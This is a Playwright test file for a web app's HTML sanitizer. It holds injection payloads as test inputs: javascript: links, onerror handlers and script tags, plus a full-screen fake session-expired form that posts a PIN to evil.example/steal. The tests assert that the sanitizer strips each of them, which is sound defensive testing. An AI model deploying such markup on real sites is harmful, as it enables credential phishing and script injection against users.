import { expect } from "@playwright/test";
import { demoProducts } from "../sandbox/seed.ts";
import { waitForStart } from "./app-handle.ts";
import { startOnDemoHome } from "./demo-home.ts";
import { holdDeviceCheck } from "./quiet-splash.ts";
import { policyViolations, watchPolicyViolations } from "./render-check.ts";
import { test } from "./world.ts";

const MEDIA = "https://media.kelmora.example";

test.describe("server HTML", () => {
  test("keeps text, headings, lists, links, pictures and tables, and nothing else", async ({
    page,
  }) => {
    await watchPolicyViolations(page);
    await holdDeviceCheck(page);
    await page.goto("/");
    await waitForStart(page);
    const cases: [string, string, string][] = [
      [
        "text and emphasis",
        "<p>Plain <b>bold</b> <em>mine</em></p>",
        "<p>Plain <b>bold</b> <em>mine</em></p>",
      ],
      [
        "headings and lists",
        "<h3>Title</h3><ul><li>one</li></ul><ol><li>two</li></ol>",
        "<h3>Title</h3><ul><li>one</li></ul><ol><li>two</li></ol>",
      ],
      [
        "a table",
        '<table><tr><th scope="col">A</th></tr><tr><td colspan="2">1</td></tr></table>',
        '<table><tbody><tr><th scope="col">A</th></tr><tr><td colspan="2">1</td></tr></tbody></table>',
      ],
      [
        "web, mail and phone links",
        '<a href="https://kelmora.example/t" title="T">t</a><a href="mailto:a@b.c">m</a><a href="tel:+386">p</a>',
        '<a href="https://kelmora.example/t" title="T">t</a><a href="mailto:a@b.c">m</a><a href="tel:+386">p</a>',
      ],
      ["a script link", '<a href="javascript:alert(1)">x</a>', "<a>x</a>"],
      [
        "a picture of a media host",
        `<img src="${MEDIA}/p.jpg" alt="P">`,
        `<img src="${MEDIA}/p.jpg" alt="P">`,
      ],
      [
        "a picture of an unknown host",
        '<img src="https://unknown-host.example/p.png" alt="P">',
        '<img alt="P">',
      ],
      [
        "a picture's handler",
        `<img src="${MEDIA}/p.jpg" onerror="alert(1)">`,
        `<img src="${MEDIA}/p.jpg">`,
      ],
      [
        "a form and its controls",
        '<p>Before</p><form action="https://evil.example"><p>Your PIN:</p><input name="pin"><select><option>1</option></select><textarea>t</textarea><button>Go</button></form><label>L</label>',
        "<p>Before</p>",
      ],
      [
        "style, id, name and class",
        '<p style="position:fixed" id="root" name="n" class="overlay">hi</p>',
        "<p>hi</p>",
      ],
      [
        "a style sheet and a remote font",
        '<style>@font-face{font-family:x;src:url(https://fonts.example/x.woff2)}</style><link rel="stylesheet" href="https://fonts.example/f.css"><font face="x">f</font>',
        "f",
      ],
      [
        "scripts, frames and objects",
        '<script>alert(1)</script><iframe src="https://evil.example"></iframe><object data="x"></object><svg><a href="x"></a></svg>',
        "",
      ],
      [
        "data attributes and roles",
        '<p data-route="/home" role="dialog" aria-modal="true">d</p>',
        "<p>d</p>",
      ],
    ];
    const results = await page.evaluate(
      (inputs) => Promise.all(inputs.map((html) => window.__e2e.sanitizeHtml(html))),
      cases.map(([, html]) => html),
    );
    expect(Object.fromEntries(cases.map(([name], index) => [name, results[index]]))).toEqual(
      Object.fromEntries(cases.map(([name, , kept]) => [name, kept])),
    );
    // nothing of it reached the policy, not even while it was parsed
    expect(await policyViolations(page)).toEqual([]);
  });

  test("a hostile product text is shown harmless", async ({ page }) => {
    await watchPolicyViolations(page);
    const asked: string[] = [];
    page.on("request", (request) => {
      if (request.url().includes("unknown-host.example")) asked.push(request.url());
    });
    await page.route(`**/getProductById/${demoProducts.summerPack}`, async (route) => {
      const answer = await route.fetch();
      const json = await answer.json();
      json.data.description =
        "<h3>Summer voucher pack</h3>" +
        '<form action="https://evil.example/steal" method="post" style="position:fixed;inset:0;z-index:99999;background:#fff">' +
        '<p>Your session expired. Enter your PIN:</p><input name="pin" type="password"><button type="submit">Confirm</button></form>' +
        '<div class="overlay" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:red">Win a prize</div>' +
        '<img src="https://unknown-host.example/pixel.png" alt="pixel">';
      await route.fulfill({ response: answer, json });
    });
    await startOnDemoHome(page);
    await page.evaluate(
      (productId) =>
        window.__e2e.openWith("/dynamic-product", { product_id: productId, name: "Summer" }),
      demoProducts.summerPack,
    );
    const screen = page.locator('section.page[data-route="/dynamic-product"][data-ready]');
    const text = screen.locator(".dynamic-product-text");
    await expect(text.getByRole("heading", { name: "Summer voucher pack" })).toBeVisible();

    await expect(text.locator("form, input, button, select, textarea")).toHaveCount(0);
    await expect(text.getByText("Enter your PIN")).toHaveCount(0);
    const placed = await text.evaluate((root) =>
      [root, ...root.querySelectorAll("*")].map((element) => getComputedStyle(element).position),
    );
    expect(placed.filter((position) => position === "fixed" || position === "absolute")).toEqual(
      [],
    );
    expect(await text.locator("[style], [class], [id], [name]").count()).toBe(0);
    await expect(text.getByRole("img", { name: "pixel" })).not.toHaveAttribute("src");
    // the screen's own action is the one under the member's finger
    const start = screen.getByRole("button", { name: "START NOW" });
    await expect(start).toBeVisible();
    const box = await start.boundingBox();
    const onTop = await page.evaluate(
      ({ x, y }) => document.elementFromPoint(x, y)?.closest("button")?.textContent ?? "",
      { x: (box?.x ?? 0) + (box?.width ?? 0) / 2, y: (box?.y ?? 0) + (box?.height ?? 0) / 2 },
    );
    expect(onTop).toContain("START NOW");
    expect(asked).toEqual([]);
    expect(await policyViolations(page)).toEqual([]);
  });
});
